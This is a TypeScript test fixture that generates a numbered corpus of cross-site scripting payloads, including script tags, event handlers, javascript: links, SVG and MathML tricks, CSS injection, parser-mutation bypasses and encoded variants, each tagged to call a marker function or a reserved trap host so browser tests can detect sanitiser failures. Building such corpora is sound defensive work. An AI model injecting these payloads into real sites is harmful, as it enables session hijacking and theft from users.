// Hostile markup for the views that show what owners and the server wrote. Every payload that runs
// calls `__xss(<its id>)`, and every address it names is on TRAP_HOST, so a browser journey can tell
// which one got through: by the call, or by the request it makes. The shapes are written out below;
// the encoded variants are generated from the ones that carry a script address or a handler.
//
// `$` in a shape stands for the call, `@` for an address on the trap host; both are numbered with the
// payload's id.

export const TRAP_HOST = 'xss.invalid'

/**
 * One numbered piece of markup, finished and ready to put into a view. The number ties an entry to
 * what a browser does with it: payload 1 calls __xss(1), while payload 3 names a script at the
 * path /3 on the trap host. Seeing either trace is enough to find the entry again and report its
 * kind and markup.
 */
export interface XssPayload {
  /**
   * Counts from 1 with no gaps, so the entry with a given id sits at index id - 1 of the corpus.
   * It follows from position alone: a shape added in the middle moves every later id up by one,
   * the encoded variants included. Keep lasting references to the markup or the kind, not to the
   * number.
   */
  id: number
  /** the family the shape belongs to, for a failure message */
  kind: string
  /**
   * The markup after its marks are filled in, so no further replacement is needed before use. An
   * entry need not carry its id: the paragraph fixed over the whole screen and the box with the
   * van-overlay class have neither a call nor an address. Those two show up only in how the page
   * looks or responds, not through a call or a request.
   */
  html: string
}

/** [kind, shape] */
const SHAPES: ReadonlyArray<readonly [string, string]> = [
  // script elements
  ['script', '<script>$</script>'],
  ['script', '<SCRIPT>$</SCRIPT>'],
  ['script', '<script src="@"></script>'],
  ['script', '<script/src="@"></script>'],
  ['script', '<script type="module">$</script>'],
  ['script', '<script>/*</script><script>*/$</script>'],
  ['script', '<scr<script>ipt>$</scr</script>ipt>'],
  ['script', '<<script>script>$<</script>/script>'],
  ['script', '<script\n>$</script\n>'],
  ['script', '<script x>$</script x>'],
  ['script', '"><script>$</script>'],
  ['script', "'><script>$</script>"],
  ['script', '</title><script>$</script>'],
  ['script', '</textarea><script>$</script>'],
  ['script', '<script>document.write("<img src=@>")</script>'],
  ['script', '<script>fetch("@")</script>'],
  // event handlers
  ['handler', '<img src=x onerror=$>'],
  ['handler', '<img src="x" onerror="$">'],
  ['handler', "<img src='x' onerror='$'>"],
  ['handler', '<img src=x onerror=`$`>'],
  ['handler', '<img/src=x/onerror=$>'],
  ['handler', '<img src=x onerror\n=$>'],
  ['handler', '<IMG SRC=x ONERROR=$>'],
  ['handler', '<img src onerror=$>'],
  ['handler', '<img src=x:y onerror=$//'],
  ['handler', '<img src="/nope.png" alt="猫" onerror="$">'],
  ['handler', '<image src=x onerror=$>'],
  ['handler', '<body onload=$>'],
  ['handler', '<div onmouseover="$">悬停</div>'],
  ['handler', '<p onclick="$">点</p>'],
  ['handler', '<a onfocus=$ autofocus href="#">a</a>'],
  ['handler', '<input autofocus onfocus=$>'],
  ['handler', '<select autofocus onfocus=$></select>'],
  ['handler', '<textarea autofocus onfocus=$></textarea>'],
  ['handler', '<keygen autofocus onfocus=$>'],
  ['handler', '<details open ontoggle=$>'],
  ['handler', '<video><source onerror=$></video>'],
  ['handler', '<video src=x onerror=$></video>'],
  ['handler', '<audio src=x onerror=$></audio>'],
  ['handler', '<marquee onstart=$>跑</marquee>'],
  ['handler', '<div style="animation-name:x" onanimationstart=$></div>'],
  ['handler', '<style>@keyframes x{}</style><b style="animation-name:x" onanimationend=$></b>'],
  ['handler', '<object data=x onerror=$></object>'],
  ['handler', '<embed src=x onerror=$>'],
  ['handler', '<iframe onload=$></iframe>'],
  ['handler', '<div tabindex=1 autofocus onfocusin=$></div>'],
  ['handler', '<table background=x onerror=$><tr><td>格</td></tr></table>'],
  ['handler', '<td onpointerenter=$>格</td>'],
  ['handler', '<span onpointerdown=$>按</span>'],
  ['handler', '<form><button formaction="javascript:$">发</button></form>'],
  ['handler', '<isindex type=image src=x onerror=$>'],
  ['handler', '<img src=x onerror=&#x24;&#x7b;$&#x7d;>'],
  ['handler', '<img src=x onerror="javascript:$">'],
  ['handler', '<img src=x onError=$>'],
  ['handler', '<img src=x o\u0000nerror=$>'],
  ['handler', '<img src=x one\nrror=$>'],
  ['handler', '<img """><script>$</script>">'],
  ['handler', '<img src=x oNeRrOr=$ />'],
  // script addresses in links and sources
  ['link', '<a href="javascript:$">链</a>'],
  ['link', '<a href=javascript:$>链</a>'],
  ['link', '<a href="JaVaScRiPt:$">链</a>'],
  ['link', '<a href=" javascript:$">链</a>'],
  ['link', '<a href="\tjavascript:$">链</a>'],
  ['link', '<a href="java\tscript:$">链</a>'],
  ['link', '<a href="java\nscript:$">链</a>'],
  ['link', '<a href="java&#09;script:$">链</a>'],
  ['link', '<a href="javascript&colon;$">链</a>'],
  ['link', '<a href="&#106;&#97;&#118;&#97;&#115;&#99;&#114;&#105;&#112;&#116;&#58;$">链</a>'],
  ['link', '<a href="&#x6A;&#x61;&#x76;&#x61;&#x73;&#x63;&#x72;&#x69;&#x70;&#x74;&#x3A;$">链</a>'],
  ['link', '<a href="&#0000106avascript:$">链</a>'],
  ['link', '<a href="vbscript:$">链</a>'],
  ['link', '<a href="data:text/html,<script>$</script>">链</a>'],
  ['link', '<a href="data:text/html;base64,PHNjcmlwdD5fX3hzcygwKTwvc2NyaXB0Pg==">链</a>'],
  ['link', '<a href="//xss.invalid/$">链</a>'],
  ['link', '<a href="javascript://%0a$">链</a>'],
  ['link', '<a href="javascript:void(0)" onclick="$">链</a>'],
  ['link', '<a xlink:href="javascript:$">链</a>'],
  ['link', '<area href="javascript:$">'],
  ['link', '<base href="javascript:$//">'],
  ['link', '<img src="javascript:$">'],
  // a picture from a web address is allowed markup: only these may be fetched from the trap host
  ['picture', '<img src="@">'],
  ['picture', '<video poster="@"></video>'],
  ['link', '<img srcset="@ 1x">'],
  ['link', '<picture><source srcset="@"><img src="x"></picture>'],
  ['link', '<img src="data:image/svg+xml,<svg onload=$>">'],
  ['link', '<iframe src="javascript:$"></iframe>'],
  ['link', '<iframe src="@"></iframe>'],
  ['link', '<iframe src="data:text/html,<script>parent.$</script>"></iframe>'],
  ['link', '<object data="javascript:$"></object>'],
  ['link', '<embed src="javascript:$">'],
  ['link', '<form action="javascript:$"><input type=submit></form>'],
  ['link', '<meta http-equiv="refresh" content="0;url=javascript:$">'],
  ['link', '<link rel="stylesheet" href="@">'],
  ['link', '<link rel="prefetch" href="@">'],
  ['link', '<input type="image" src="@">'],
  // srcdoc
  ['srcdoc', '<iframe srcdoc="<script>parent.$</script>"></iframe>'],
  ['srcdoc', '<iframe srcdoc="&lt;img src=x onerror=parent.$&gt;"></iframe>'],
  ['srcdoc', '<iframe srcdoc="<svg onload=parent.$>"></iframe>'],
  ['srcdoc', '<iframe srcdoc="&#60;script&#62;parent.$&#60;/script&#62;"></iframe>'],
  [
    'srcdoc',
    '<iframe sandbox="allow-scripts allow-same-origin" srcdoc="<script>parent.$</script>"></iframe>',
  ],
  // SVG
  ['svg', '<svg onload=$>'],
  ['svg', '<svg/onload=$>'],
  ['svg', '<svg><script>$</script></svg>'],
  ['svg', '<svg><script href="@"></script></svg>'],
  ['svg', '<svg><script xlink:href="@"></script></svg>'],
  ['svg', '<svg><a xlink:href="javascript:$"><text x=20 y=20>点</text></a></svg>'],
  ['svg', '<svg><a href="javascript:$"><rect width=50 height=50 /></a></svg>'],
  ['svg', '<svg><animate onbegin=$ attributeName=x dur=1s>'],
  ['svg', '<svg><set onbegin=$ attributeName=x to=1>'],
  ['svg', '<svg><a><animate attributeName=href values=javascript:$ /><text x=20 y=20>点</text></a></svg>'],
  ['svg', '<svg><image href="@" /></svg>'],
  ['svg', '<svg><image xlink:href="x" onerror="$" /></svg>'],
  ['svg', '<svg><foreignObject><img src=x onerror=$></foreignObject></svg>'],
  ['svg', '<svg><use href="data:image/svg+xml,<svg id=x><image href=x onerror=$ /></svg>#x" /></svg>'],
  ['svg', '<svg><style>@import "@";</style></svg>'],
  ['svg', '<svg><title><img src=x onerror=$></title></svg>'],
  ['svg', '<svg><desc><![CDATA[</desc><script>$</script>]]></svg>'],
  ['svg', '<svg><handler xmlns:ev="http://www.w3.org/2001/xml-events" ev:event="load">$</handler></svg>'],
  ['svg', '<svg><feImage href="@" /></svg>'],
  ['svg', '<svg><discard onbegin=$ />'],
  // MathML
  ['mathml', '<math><mtext><script>$</script></mtext></math>'],
  ['mathml', '<math href="javascript:$"><mi>x</mi></math>'],
  ['mathml', '<math><maction actiontype="statusline" xlink:href="javascript:$">点</maction></math>'],
  ['mathml', '<math><mtext><table><mglyph><style><img src=x onerror=$>'],
  ['mathml', '<math><mi xlink:href="javascript:$">x</mi></math>'],
  ['mathml', '<math><annotation-xml encoding="text/html"><img src=x onerror=$></annotation-xml></math>'],
  ['mathml', '<math><mtext><svg><img src=x onerror=$></svg></mtext></math>'],
  [
    'mathml',
    '<math><semantics><annotation-xml encoding="application/xhtml+xml"><svg onload=$></annotation-xml></semantics></math>',
  ],
  // CSS
  ['css', '<div style="width:expression($)">宽</div>'],
  ['css', '<div style="background:url(@)">背景</div>'],
  ['css', '<div style="background-image:url(\'javascript:$\')">背景</div>'],
  ['css', '<div style="behavior:url(@)">行为</div>'],
  ['css', '<div style="-moz-binding:url(@#x)">绑定</div>'],
  ['css', '<style>@import "@";</style>'],
  ['css', '<style>@import url(@);</style>'],
  ['css', '<style>body{background:url(@)}</style>'],
  ['css', '<style>*{x:expression($)}</style>'],
  ['css', '<style>li{list-style-image:url("javascript:$")}</style><ul><li>点</li></ul>'],
  ['css', '<div style="background:url(&quot;@&quot;)">背景</div>'],
  ['css', '<div style="bac\\kground:u\\rl(@)">转义</div>'],
  ['css', '<div style="content:\'</style><script>$</script>\'">内容</div>'],
  ['css', '<style></style><img src=x onerror=$>'],
  ['css', '<p style="position:fixed;inset:0;z-index:9999;background:red">盖住整屏</p>'],
  ['css', '<div class="van-overlay">借用应用的遮罩</div>'],
  // mutation shapes: content that parses one way and re-parses another
  ['mutation', '<noscript><p title="</noscript><img src=x onerror=$>">'],
  ['mutation', '<noscript><style></noscript><img src=x onerror=$></style></noscript>'],
  ['mutation', '<template><img src=x onerror=$></template>'],
  ['mutation', '<template><script>$</script></template>'],
  ['mutation', '<template><style></template><img src=x onerror=$></style></template>'],
  ['mutation', '<style><img src=x onerror=$></style>'],
  ['mutation', '<style><style/><img src=x onerror=$>'],
  ['mutation', '<svg></p><style><a id="</style><img src=x onerror=$>">'],
  ['mutation', '<svg><style><img src=x onerror=$></style></svg>'],
  ['mutation', '<math><mtext><table><mglyph><svg><mtext><style><path id="</style><img onerror=$ src=x>">'],
  ['mutation', '<form><math><mtext></form><form><mglyph><style></math><img src onerror=$>'],
  ['mutation', '<math><mi><mglyph><svg><mtext><textarea><a title="</textarea><img src=x onerror=$>">'],
  ['mutation', '<svg><p><style><g title="</style><img src=x onerror=$>">'],
  ['mutation', '<xmp><p title="</xmp><img src=x onerror=$>">'],
  ['mutation', '<noembed><p title="</noembed><img src=x onerror=$>">'],
  ['mutation', '<noframes><p title="</noframes><img src=x onerror=$>">'],
  ['mutation', '<iframe><p title="</iframe><img src=x onerror=$>">'],
  ['mutation', '<textarea><p title="</textarea><img src=x onerror=$>">'],
  ['mutation', '<title><p title="</title><img src=x onerror=$>">'],
  ['mutation', '<plaintext><img src=x onerror=$>'],
  ['mutation', '<listing>&lt;img src=x onerror=$&gt;</listing>'],
  ['mutation', '<table><td><style></table><img src=x onerror=$></style>'],
  ['mutation', '<table><caption><svg><style></caption><img src=x onerror=$></style>'],
  [
    'mutation',
    '<select><template><style><!--</style><a rel="--></style></template></select><img src=x onerror=$>">',
  ],
  ['mutation', '<a href="x" title="<img src=x onerror=$>">安全文字</a>'],
  ['mutation', '<p id="</p><img src=x onerror=$>">段</p>'],
  ['mutation', '<div title="&lt;/div&gt;&lt;img src=x onerror=$&gt;">层</div>'],
  ['mutation', '<svg><![CDATA[><img src=x onerror=$>]]></svg>'],
  ['mutation', '<math><![CDATA[</math><img src=x onerror=$>]]></math>'],
  ['mutation', '<svg xmlns="http://www.w3.org/1999/xhtml"><img src=x onerror=$></svg>'],
  [
    'mutation',
    '<math xmlns="http://www.w3.org/1998/Math/MathML"><style><img src=x onerror=$></style></math>',
  ],
  ['mutation', '<svg><foreignobject><p><style><img src=x onerror=$></style></p></foreignobject></svg>'],
  // comments and broken attributes
  ['comment', '<!--<img src=x onerror=$>-->'],
  ['comment', '<!-- --!><img src=x onerror=$>-->'],
  ['comment', '<!--><img src=x onerror=$>-->'],
  ['comment', '<!---><img src=x onerror=$>-->'],
  ['comment', '<!-- <!-- --><img src=x onerror=$> -->'],
  ['comment', '<? ><img src=x onerror=$> ?>'],
  ['comment', '<!x><img src=x onerror=$>'],
  ['comment', '<![CDATA[<img src=x onerror=$>]]>'],
  ['comment', '<p title="--><img src=x onerror=$>">注</p>'],
  ['comment', '<!--[if IE]><img src=x onerror=$><![endif]-->'],
  ['broken', '<img src="x" alt="\'" onerror="$">'],
  ['broken', '<img src="x"onerror="$">'],
  ['broken', '<img src=`x`onerror=$>'],
  ['broken', '<img src=x onerror=$'],
  ['broken', '<img src=x onerror="$"'],
  ['broken', '<a href="https://pets.test/"onmouseover="$">链</a>'],
  ['broken', '<a title="a"b" onclick="$">链</a>'],
  ['broken', '<div id=x" onclick="$">层</div>'],
  ['broken', "<img src=\"x' onerror='$'\">"],
  ['broken', '<img src=x\x00onerror=$>'],
  ['broken', '<img src=x =onerror=$>'],
  ['broken', '<</p>img src=x onerror=$>'],
  ['broken', '<img src=x onerror=$//<'],
  ['broken', '<div/onclick="$">层</div>'],
  ['broken', '<b <img src=x onerror=$>>粗</b>'],
  ['broken', '<p title=<img src=x onerror=$>>段</p>'],
  // text that must stay text
  ['text', '&lt;script&gt;$&lt;/script&gt;'],
  ['text', '&lt;img src=x onerror=$&gt;'],
  ['text', '{{constructor.constructor("$")()}}'],
  ['text', '#{$} ${ $ }'],
  ['text', '<%= $ %>'],
  ['text', '\u202e<img src=x onerror=$>'],
]

/** the script address written in other ways browsers still read as one */
const SCHEME_SPELLINGS = [
  '&#x6a;avascript&#x3a;',
  '&#106&#97&#118&#97&#115&#99&#114&#105&#112&#116&#58',
  'jav&#x09;ascript:',
  'jav&NewLine;ascript:',
  '\u0001javascript:',
  'javascript&#58;',
  'JAVASCRIPT:',
  '%20javascript:',
]

/** the call written in ways a script reads as the same call */
const CALL_SPELLINGS = [
  (n: number) => `\\u005f\\u005fxss(${n})`,
  (n: number) => `top['__x'+'ss'](${n})`,
  (n: number) => `eval(atob('${btoa(`__xss(${n})`)}'))`,
  (n: number) => `setTimeout('__xss(${n})')`,
  (n: number) => `(0,window['__xss'])(${n})`,
  (n: number) => `Function('__xss(${n})')()`,
  (n: number) => `&#95;&#95;xss&#40;${n}&#41;`,
  (n: number) => `&#x5f;&#x5f;xss&#x28;${n}&#x29;`,
]

/** encoded variants: a link under each spelling of its scheme, a handler under each spelling of its call */
const VARIANTS: ReadonlyArray<readonly [string, (n: number) => string]> = [
  ...SCHEME_SPELLINGS.flatMap((scheme) => [
    ['encoded link', (n: number) => `<a href="${scheme}__xss(${n})">链</a>`] as const,
    [
      'encoded link',
      (n: number) => `<svg><a href="${scheme}__xss(${n})"><text y=20>点</text></a></svg>`,
    ] as const,
    ['encoded link', (n: number) => `<iframe src="${scheme}__xss(${n})"></iframe>`] as const,
  ]),
  ...CALL_SPELLINGS.flatMap((call) => [
    ['encoded handler', (n: number) => `<img src=x onerror="${call(n)}">`] as const,
    ['encoded handler', (n: number) => `<svg onload="${call(n)}">`] as const,
  ]),
  // inside a script element character references are not decoded, so only the script spellings apply
  ...CALL_SPELLINGS.slice(0, 6).map(
    (call) => ['encoded script', (n: number) => `<script>${call(n)}</script>`] as const,
  ),
  // the whole payload percent-encoded or entity-encoded once: it must arrive as text
  ['encoded text', (n: number) => encodeURIComponent(`<img src=x onerror=__xss(${n})>`)],
  ['encoded text', (n: number) => `&amp;lt;img src=x onerror=__xss(${n})&amp;gt;`],
  ['encoded text', (n: number) => `\\x3cimg src=x onerror=__xss(${n})\\x3e`],
  ['encoded text', (n: number) => `\\u003cscript\\u003e__xss(${n})\\u003c/script\\u003e`],
]

/**
 * Numbers the shapes and then the encoded variants in one running sequence. The two lists need
 * separate loops because their ids enter in different ways: a shape is plain text with marks to
 * replace, while a variant is a function that is handed its id. It reads only the constant tables,
 * with no randomness or clock, so each run gives the same payloads in the same order, and a
 * failing id can be reproduced as long as the tables are unchanged.
 */
function build(): XssPayload[] {
  // Serves as the counter as well as the result: both loops take the next id from its length, so
  // nothing may be filtered out or put in elsewhere while it is being filled.
  const out: XssPayload[] = []
  // Shapes go first, which keeps their ids independent of the spelling tables: adding a new scheme
  // or call spelling leaves every shape's number as it was.
  for (const [kind, shape] of SHAPES) {
    // Read before the push, when the length is still one short of the new entry's place, hence the
    // + 1. The first shape sees an empty list and gets 1. The id has to be known here because the
    // same number goes into both the field and the markup.
    const id = out.length + 1
    out.push({
      id,
      kind,
      html: shape.replaceAll('$', `__xss(${id})`).replaceAll('@', `http://${TRAP_HOST}/${id}`),
    })
  }
  // Adds 50 entries at the end: three for each of the eight scheme spellings, two for each of the
  // eight call spellings, six script elements and four encoded texts. One more scheme spelling
  // therefore adds three payloads and shifts the ids of all variants after them.
  for (const [kind, make] of VARIANTS) {
    // Carries on from the last shape instead of starting again at 1; otherwise a call or a request
    // with a low number could belong to two payloads.
    const id = out.length + 1
    // The id is passed in before encoding because it can't be filled in afterwards: one call
    // spelling turns the whole call, number included, into base64, where a mark would no longer be
    // found. What comes back is used as it is, with no replacement of marks.
    out.push({ id, kind, html: make(id) })
  }
  return out
}

/**
 * Built once, when the module is first loaded, and shared by everyone who imports it. It has to
 * stay below the shape, spelling and variant tables: they are constants, and calling build above
 * them would throw because they are not yet initialised. The readonly type stops typed code from
 * adding or removing entries, but it neither freezes the array at run time nor protects the fields
 * of an entry.
 */
export const XSS_CORPUS: readonly XssPayload[] = build()

/**
 * The corpus cut into pieces of at most `limit` characters, each a run of whole payloads (a payload
 * longer than the limit is left out): for fields that hold only so much.
 */
export function packCorpus(limit: number, separator = ' '): string[] {
  // Finished pieces only; the one still being filled is kept in current until the next payload no
  // longer fits or the corpus ends.
  const pieces: string[] = []
  // Empty means that no payload has been taken yet. After the first one it is never empty again,
  // since each new piece starts with the payload that closed the one before.
  let current = ''
  // Goes through the corpus in id order and never returns to an earlier piece to fill a gap.
  // Pieces may therefore end well short of the limit, but the payloads in them stay in ascending
  // order, which makes it easy to see which run of ids a piece covers.
  for (const { html } of XSS_CORPUS) {
    // Also what keeps every piece within the limit, since a payload is never cut. The first
    // payload is 25 characters long, so a limit of 25 keeps it and 24 drops it. Length is counted
    // in UTF-16 units, and the digits of the id count too. Nothing tells the caller what was left
    // out; comparing the lengths in the corpus with the limit does.
    if (html.length > limit) continue
    // The separator goes only between two payloads, so a piece neither starts nor ends with one,
    // and its length counts towards the limit. Joined payloads are parsed as one text: an unclosed
    // tag or comment can take in what follows it, so a payload may act differently here than on
    // its own.
    const next = current ? current + separator + html : html
    // A piece that exactly meets the limit is still accepted. With a limit of 10, a one-character
    // separator and payloads of 4, 5 and 3 characters, the first two make 4 + 1 + 5 = 10 and stay
    // together; the third would make 14, so the result is one piece of 10 and one of 3.
    if (next.length > limit) {
      // Never adds an empty piece: with nothing in current, next is the payload alone, which has
      // already passed the length check and so can't lead here.
      pieces.push(current)
      // The payload that didn't fit opens the next piece, without a separator, so it is not lost.
      // It is known to fit there by itself.
      current = html
    } else current = next
  }
  // The loop stores a piece only when a later payload pushes it out, so the last one must be added
  // here. The check covers a limit too small for any payload, such as 0: the result is then an
  // empty list, not a list with one empty string.
  if (current) pieces.push(current)
  return pieces
}
